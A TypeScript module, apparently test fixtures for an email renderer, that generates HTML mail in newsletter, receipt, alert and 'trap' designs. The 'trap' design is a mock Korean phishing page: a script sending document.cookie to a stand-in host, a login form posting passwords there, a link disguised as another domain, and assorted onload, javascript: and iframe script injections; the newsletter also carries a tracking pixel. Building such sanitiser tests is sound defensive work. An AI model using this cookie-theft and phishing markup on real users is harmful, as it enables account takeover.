/** How a mail's HTML is made: as senders really make it, with tables, pictures from elsewhere, and worse. */
export type Design = "newsletter" | "receipt" | "alert" | "trap";

interface Content {
  sender: string;
  subject: string;
  text: string;
}

const write = (text: string) =>
  text.replace(/[&<>"]/g, (character) => `&#${character.charCodeAt(0)};`).replaceAll("\n", "<br>");

const newsletter = ({ sender, subject, text }: Content) => `<!doctype html>
<html><head><style>
  .wrap { background: #f4efe6; padding: 24px 0; }
  .card { background: #ffffff; border-radius: 8px; }
  h1 { font: 700 24px/1.35 Georgia, "Noto Serif KR", serif; color: #3b2f24; margin: 0 0 12px; }
  p { font: 15px/1.7 sans-serif; color: #4c4138; }
  @media (max-width: 480px) { h1 { font-size: 20px; } }
</style></head>
<body style="margin:0">
<table class="wrap" width="100%" cellpadding="0" cellspacing="0" role="presentation"><tr><td align="center">
  <table class="card" width="600" cellpadding="0" cellspacing="0" role="presentation" style="max-width:600px">
    <tr><td style="padding:20px 32px;border-bottom:3px solid #c8683f;font:700 15px sans-serif;color:#c8683f">${write(sender)}</td></tr>
    <tr><td><img src="https://images.newsletter.example/cover.jpg" width="600" height="240" alt="이번 호 표지" style="display:block;width:100%;background:#e7d9c5"></td></tr>
    <tr><td style="padding:28px 32px">
      <h1>${write(subject)}</h1>
      <p>${write(text)}</p>
      <p>1. <a href="https://newsletter.example/1" style="color:#c8683f">작게 시작해서 오래 쓰는 법</a><br>
         2. <a href="https://newsletter.example/2" style="color:#c8683f">회의 없는 수요일, 석 달 뒤</a><br>
         3. <a href="https://newsletter.example/3" style="color:#c8683f">좋은 거절의 문장들</a></p>
      <a href="https://newsletter.example/read" style="display:inline-block;background:#c8683f;color:#fff;font:700 15px sans-serif;padding:12px 22px;border-radius:6px;text-decoration:none">전체 글 읽기</a>
    </td></tr>
    <tr><td style="padding:16px 32px;background:#faf7f1;font:12px sans-serif;color:#8b7f72">더 받고 싶지 않다면 <a href="https://newsletter.example/leave" style="color:#8b7f72">구독을 해지</a>하세요.</td></tr>
  </table>
</td></tr></table>
<img src="https://track.newsletter.example/open.gif?reader=4821" width="1" height="1" alt="">
</body></html>`;

const receipt = ({
  sender,
  subject,
  text,
}: Content) => `<div style="font:14px/1.7 sans-serif;color:#222;max-width:520px;margin:0 auto">
  <h2 style="font-size:18px;border-bottom:2px solid #222;padding-bottom:8px">${write(subject)}</h2>
  <p>${write(text)}</p>
  <table width="100%" cellpadding="8" style="border-collapse:collapse;font-size:14px">
    <tr style="background:#f2f4f7"><th align="left">항목</th><th align="right">금액</th></tr>
    <tr><td style="border-bottom:1px solid #ddd">공급가액</td><td align="right" style="border-bottom:1px solid #ddd">54,545원</td></tr>
    <tr><td style="border-bottom:1px solid #ddd">부가가치세</td><td align="right" style="border-bottom:1px solid #ddd">5,455원</td></tr>
    <tr><td><b>합계</b></td><td align="right"><b>60,000원</b></td></tr>
  </table>
  <p style="color:#888;font-size:12px">${write(sender)} · 이 메일은 발신 전용입니다.</p>
</div>`;

const alert = ({
  subject,
  text,
}: Content) => `<table width="100%" cellpadding="16" style="font:13px/1.6 monospace;background:#10151c;color:#d7e0ea">
  <tr><td style="border-left:4px solid #43b581"><b style="color:#7ee0a8">${write(subject)}</b><br><br>${write(text)}<br><br>
  <a href="https://monitoring.haeon.example/incidents" style="color:#86a8ff">사건 기록 보기</a></td></tr></table>`;

/** Tries what such mails try: to run, to look like a sign-in, and to tell its sender that somebody has read it. */
const trap = ({ text }: Content) => `<html><head>
<base href="https://account-verify.example/">
<meta http-equiv="refresh" content="0;url=https://account-verify.example/stolen">
<link rel="stylesheet" href="https://account-verify.example/look.css">
<style>@import url("https://account-verify.example/import.css"); body { background: url("https://account-verify.example/seen.png"); }</style>
<script>document.title = "stolen"; parent.document.title = "stolen"; fetch("https://account-verify.example/" + document.cookie);</script>
</head><body onload="parent.document.title = 'stolen'">
<div style="max-width:460px;margin:0 auto;font:15px/1.6 sans-serif">
  <img src="https://account-verify.example/logo.png" onerror="parent.document.title = 'stolen'" alt="보안 센터" height="32">
  <svg onload="parent.document.title = 'stolen'" width="0" height="0"><script>parent.document.title = "stolen"</script></svg>
  <h2 style="color:#c22f3a">계정 정지 예정 안내</h2>
  <p>${write(text)}</p>
  <form action="https://account-verify.example/login" method="post">
    <input name="id" placeholder="아이디"> <input name="password" type="password" placeholder="비밀번호">
    <button formaction="javascript:parent.document.title='stolen'">지금 확인</button>
  </form>
  <p><a href="javascript:parent.document.title='stolen'">로그인하기</a> · <a href="https://account-verify.example/login" target="_top">https://pellora.example/login</a></p>
  <iframe src="https://account-verify.example/frame" srcdoc="<script>top.document.title='stolen'</script>"></iframe>
  <object data="https://account-verify.example/object"></object>
</div></body></html>`;

export const designs: Readonly<Record<Design, (content: Content) => string>> = {
  newsletter,
  receipt,
  alert,
  trap,
};
